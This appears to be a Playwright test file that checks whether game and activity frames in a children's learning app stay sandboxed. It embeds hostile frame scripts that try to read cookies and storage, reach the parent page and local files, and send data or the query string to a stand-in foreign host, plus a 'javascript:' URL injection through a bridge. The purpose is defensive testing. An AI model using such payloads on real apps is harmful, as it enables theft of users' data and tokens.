import assert from 'node:assert/strict'
import { createHash } from 'node:crypto'
import type { Page } from 'playwright-core'
import { type Journey, onPage, openAs, tap, tapBesideThumb, untilItOpensAgain } from './journey'

const home = '/basiclevels_stage'
const abroad = 'https://elsewhere.example/'

/** Attempts that must fail in every frame. */
const closed = `
    storage: () => localStorage.length,
    cookies: () => document.cookie,
    parent: () => parent.document.body.textContent,
    popup: () => { if (!open('${abroad}popup')) throw 0 },`

/** A build that tries everything that it must not reach, and logs what it got. */
const hostileBuild = `<main>hostile</main><script>
  const tries = {${closed}
    network: () => fetch('${abroad}fetch'),
    own: () => fetch('/v1/source/config'),
    socket: () => new Promise((open, fail) => { const s = new WebSocket('wss://elsewhere.example'); s.onopen = open; s.onerror = fail }),
    picture: () => new Promise((load, fail) => { const i = new Image(); i.onload = load; i.onerror = fail; i.src = '${abroad}picture' }),
    files: () => _flApi.readFile('/files/secret').then(found => { if (!found) throw 0 }),
  }
  _flApi.onload = async ({ query }) => {
    for (const [name, attempt] of Object.entries(tries))
      await Promise.resolve().then(attempt).then(() => console.log('breach ' + name), () => {})
    for (let index = 0; index < 2000; index++) _flApi.handleMessage('umengEvent', 'no json')
    _flApi.handleMessage('voiceAsr', 'x'.repeat(5e6))
    _flApi.handleMessage('constructor', '')
    if (/token/i.test(query)) console.log('breach token')
    console.log('tried all')
    location = '${abroad}?' + query
  }
</script>`

/** One of our pages that somebody has changed. It may use its own channels, and nothing else. */
const hostilePage = `
  const tries = {${closed}
  }
  for (const [name, attempt] of Object.entries(tries))
    try { attempt(); console.log('breach ' + name) } catch {}
  window.openBrowerUrl?.postMessage('javascript:console.log("breach script")')
  window.shareImageToApp?.postMessage('no picture')
  window.appEvent?.postMessage('no json')
  console.log('tried all')
  location = '${abroad}?' + location.hash`

/**
 * Collects the page's log and all requests to a foreign server. Gives a function that waits until a hostile frame has
 * tried everything, and checks that it got nothing.
 */
async function watchHostile(page: Page): Promise<() => Promise<void>> {
  const said: string[] = []
  const asked: string[] = []
  page.on('console', message => said.push(message.text()))
  await page.route(`${abroad}**`, route => {
    asked.push(route.request().url())
    return route.fulfill({ body: '' })
  })
  return async () => {
    const isKept = () => said.slice(said.indexOf('tried all')).some(text => /fram/i.test(text) && text.includes(abroad))
    while (!said.includes('tried all') || !isKept()) await page.waitForEvent('console')
    assert.deepEqual([...said.filter(text => text.startsWith('breach')), ...asked], [])
  }
}

export const journeys: Journey[] = [
  {
    name: 'games: one from outside reaches nothing but its own cards, and who runs away is gone',
    async run({ page, address, newPhone }) {
      const reachesNothing = await watchHostile(page)
      await page.route('**/builds/list.json', route => {
        const fileHash = createHash('md5').update(hostileBuild).digest('hex')
        return route.fulfill({ json: { xst: { file: 'riverRide.html', fileHash } } })
      })
      await page.route('**/builds/riverRide.html', route =>
        route.fulfill({ contentType: 'text/html', body: hostileBuild }),
      )
      await openAs(page, address, newPhone(), home, 'mid')
      await tap(page.getByRole('button', { name: '小游戏' }))
      await reachesNothing()
      await onPage(page, home)
    },
  },
  {
    name: 'games: Moq rides the river with the words that the child has learnt',
    async run({ page, address, newPhone }) {
      await openAs(page, address, newPhone(), home, 'mid')
      await tap(page.getByRole('button', { name: '小游戏' }))
      const game = page.frameLocator('iframe')
      // The frame is visible before the page with it has come in.
      await page.locator('[data-arriving="false"] iframe').waitFor()
      await game.locator('.hung').first().waitFor()
      await tap(game.locator('.go'))
      await game.locator('.wanted span').filter({ hasText: /\w/ }).waitFor()
      await tap(game.locator('.pause'))
      await tap(game.locator('.home'))
      await onPage(page, home)
    },
  },
  {
    name: 'games: the poster of the week is shown in its frame, and one that was changed reaches nothing',
    async run({ page, address, newPhone }) {
      const reachesNothing = await watchHostile(page)
      await openAs(page, address, newPhone(), home, 'mid')
      const open = () => tap(page.getByRole('button', { name: '活动' }))
      await open()
      // The app listens to the frame from the moment when its page has come in.
      await page.locator('[data-page="/activities_center"][data-arriving="false"]').waitFor()
      const frame = page.frameLocator('iframe')
      await frame.getByText('发送').waitFor()
      await tapBesideThumb(frame.locator('.back'))
      await page.locator('iframe').waitFor({ state: 'detached' })

      await untilItOpensAgain(page)
      await page.route('**/tvq/pages.js', route => route.fulfill({ contentType: 'text/javascript', body: hostilePage }))
      await open()
      await reachesNothing()
    },
  },
]
